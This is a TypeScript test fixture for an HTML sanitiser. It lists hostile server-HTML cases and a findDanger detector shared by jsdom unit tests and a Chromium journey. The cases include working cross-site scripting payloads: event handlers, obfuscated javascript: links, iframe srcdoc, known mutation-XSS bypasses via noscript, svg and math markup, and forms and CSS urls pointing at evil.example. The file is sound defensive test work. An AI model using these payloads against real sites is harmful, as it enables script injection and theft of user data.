/**
 * Hostile server HTML and the checks it must fail after sanitising. Shared by
 * the unit test (jsdom) and the browser journey (Chromium), so both engines
 * judge the same inputs the same way. Payloads that would run set
 * `__pwned`, which the browser journey watches for.
 */

export interface HostileCase {
  /**
   * Fills the $name slot of the unit test's title, so a failing input can be told from the others.
   */
  name: string
  /**
   * Has to trip findDanger as it stands: the unit test first proves the raw input dangerous, then
   * sanitises it.
   */
  html: string
  /** Text that must survive, so the sanitiser is shown not to have emptied everything. */
  keeps?: string
}

/**
 * The "mutating markup" entries rely on text that parses differently once it has been serialised
 * and parsed again, which is why the unit test parses the output twice. They carry no `keeps`, so
 * no surviving text is asserted for them.
 */
export const HOSTILE_CASES: HostileCase[] = [
  { name: 'img onerror', html: '<p>协议</p><img src="x" onerror="window.__pwned=1">', keeps: '协议' },
  { name: 'svg onload', html: '<svg onload="window.__pwned=1"><circle r="4"/></svg>正文', keeps: '正文' },
  { name: 'script element', html: '<script>window.__pwned=1</script>第一条', keeps: '第一条' },
  { name: 'javascript: link', html: '<a href="javascript:window.__pwned=1">点此</a>', keeps: '点此' },
  {
    name: 'javascript: link hidden by case, entities and control characters',
    html: '<a href="  JaVa&#x09;ScRiPt&#58;window.__pwned=1">点此</a><a href="&#1;javascript:window.__pwned=1">再点</a>',
    keeps: '再点',
  },
  {
    name: 'vbscript and data: html links',
    html: '<a href="data:text/html,<script>1</script>">甲</a><a href="vbscript:msgbox(1)">乙</a>',
    keeps: '乙',
  },
  { name: 'iframe', html: '<iframe src="https://evil.example/"></iframe>尾', keeps: '尾' },
  {
    name: 'iframe srcdoc',
    html: '<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>尾',
    keeps: '尾',
  },
  {
    name: 'object and embed',
    html: '<object data="javascript:1"></object><embed src="x.swf">尾',
    keeps: '尾',
  },
  {
    name: 'style url in an attribute',
    html: '<div style="background:url(https://evil.example/track.gif)">甲</div><p style="color:red">乙</p>',
    keeps: '乙',
  },
  {
    name: 'style url hidden by escapes',
    html: '<div style="background:u\\72l(https://evil.example/)">甲</div>',
    keeps: '甲',
  },
  {
    name: 'style element',
    html: '<style>body{background:url(https://evil.example/)}</style>正文',
    keeps: '正文',
  },
  {
    name: 'form actions',
    html: '<form action="https://evil.example/steal"><input name="p"><button formaction="javascript:window.__pwned=1">提交</button></form>说明',
    keeps: '说明',
  },
  {
    name: 'base and meta refresh',
    html: '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example/">正文',
    keeps: '正文',
  },
  {
    name: 'mutating markup: noscript title',
    html: '<noscript><p title="</noscript><img src=x onerror=window.__pwned=1>">',
  },
  {
    name: 'mutating markup: svg style foreign content',
    html: '<svg></p><style><a id="</style><img src=1 onerror=window.__pwned=1>">',
  },
  {
    name: 'mutating markup: math mtext table mglyph',
    html: '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=window.__pwned=1&gt;">',
  },
  {
    name: 'mutating markup: form in form',
    html: '<form><math><mtext></form><form><mglyph><style></math><img src onerror=window.__pwned=1>',
  },
  {
    name: 'full-screen fixed layer over the app',
    html: '<div style="position:fixed;inset:0;z-index:99999;background:#fff">假弹窗</div><p>正文</p>',
    keeps: '正文',
  },
  {
    name: 'sticky bar and absolute box',
    html: '<div style="position: sticky; top: 0">置顶</div><div style="position:absolute;left:0;top:0;color:red">盖住</div>',
    keeps: '盖住',
  },
  {
    name: 'positioning hidden by case, spaces, comments and !important',
    html: '<div style="POSITION : Fixed !important;color:red">甲</div><div style="position:/**/fixed">乙</div>',
    keeps: '乙',
  },
  {
    name: 'stacking order alone',
    html: '<p style="z-index:2147483647;position:relative;text-align:center">层</p>',
    keeps: '层',
  },
  {
    name: 'event handler on an allowed tag',
    html: '<p onclick="window.__pwned=1" onmouseover="window.__pwned=1">段落</p>',
    keeps: '段落',
  },
]

/**
 * Presence alone is a finding for these, whatever attributes they carry. Entries must be lower
 * case to match the lookup in findDanger.
 */
const FORBIDDEN_TAGS = new Set([
  'script',
  'iframe',
  'frame',
  'frameset',
  'object',
  'embed',
  'form',
  'input',
  'button',
  'textarea',
  'select',
  'style',
  'svg',
  'math',
  'base',
  'link',
  'meta',
])

/**
 * Being listed here is not a finding in itself; it only has the value tested for a dangerous
 * scheme. An https href passes, while a javascript: one is reported.
 */
const URL_ATTRS = new Set([
  'href',
  'src',
  'xlink:href',
  'action',
  'formaction',
  'data',
  'poster',
  'background',
])

/** What is still dangerous under `root`; an empty list when nothing is. */
export function findDanger(root: ParentNode): string[] {
  // Collects every hit instead of stopping at the first, so a failed comparison with an empty list
  // prints all offenders. One attribute can add two entries: a formaction holding javascript: is
  // found by its name and again by its scheme.
  const found: string[] = []
  // Visits descendants only, so the container passed as `root` is not judged itself.
  for (const el of Array.from(root.querySelectorAll('*'))) {
    // HTML elements report tagName in upper case and SVG ones as written; lower case lets one set
    // serve both.
    const tag = el.tagName.toLowerCase()
    if (FORBIDDEN_TAGS.has(tag)) found.push(`<${tag}>`)
    for (const attr of Array.from(el.attributes)) {
      const name = attr.name.toLowerCase()
      // Browsers skip blanks and control characters inside a scheme, so the check does too.
      const value = Array.from(attr.value)
        .filter((ch) => ch.charCodeAt(0) > 0x20)
        .join('')
        .toLowerCase()
      // The prefix stands for all event handlers, so no list of event names has to be kept up to
      // date.
      if (name.startsWith('on')) found.push(`${tag}[${name}]`)
      if (name === 'srcdoc' || name === 'formaction' || name === 'action') found.push(`${tag}[${name}]`)
      // Entities were decoded by the parser and blanks removed above, so "  JaVa&#x09;ScRiPt&#58;"
      // arrives here as "javascript:". Of the data: addresses only text types count; a data:image
      // picture is not reported.
      if (URL_ATTRS.has(name) && /^(?:javascript|vbscript|data:text)/.test(value))
        found.push(`${tag}[${name}=${value}]`)
      // With blanks gone, "url (" also reads as "url(". A single backslash is enough for a
      // finding, because CSS escapes can spell any name: u\72l is url.
      if (name === 'style' && /url\(|expression\(|\\/.test(value)) found.push(`${tag}[style]`)
      // Out of the normal flow or stacked: server HTML laid over the app's own bars and buttons.
      if (name === 'style' && /position:(?!static|relative)|z-index:/.test(value.replace(/\/\*.*?\*\//g, '')))
        found.push(`${tag}[style=${value}]`)
    }
  }
  return found
}
